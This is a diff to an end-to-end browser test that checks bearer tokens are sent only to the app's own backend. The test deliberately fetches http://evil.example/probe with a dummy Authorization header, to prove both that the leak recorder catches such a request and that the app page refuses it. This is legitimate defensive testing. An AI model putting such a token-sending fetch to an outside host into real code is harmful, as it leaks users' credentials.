@@ -413,12 +413,26 @@ test('page links to another origin: the bearer header stays home and our backend
   const { context, page } = await newPhonePage(env.browser);
   const requests = await recordRequests(context);
 
-  // The recorder sees a leak when there is one: a bearer header sent abroad on purpose.
-  await page.goto(E2E_ORIGIN);
-  await page.evaluate(() =>
+  // The recorder sees a leak when there is one: a bearer header sent abroad on purpose, from a
+  // blank page of the same context (the app's own page may connect to its origin only).
+  const probe = await context.newPage();
+  await probe.evaluate(() =>
     fetch('http://evil.example/probe', { headers: { Authorization: 'Bearer probe' } }).catch(() => null),
   );
+  await probe.close();
   assert.throws(() => assertBearerOnlyToBackend(requests, 'the probe'), /evil\.example carried/);
+  requests.sent.length = 0;
+  requests.foreign.length = 0;
+  // The app's page itself cannot send one abroad at all.
+  await page.goto(E2E_ORIGIN);
+  const blocked = await page.evaluate(() =>
+    fetch('http://evil.example/probe', { headers: { Authorization: 'Bearer probe' } }).then(
+      () => 'sent',
+      () => 'refused',
+    ),
+  );
+  assert.equal(blocked, 'refused');
+  assert.doesNotThrow(() => assertBearerOnlyToBackend(requests, 'the probe from the app page'));
   requests.sent.length = 0;
   requests.foreign.length = 0;
 
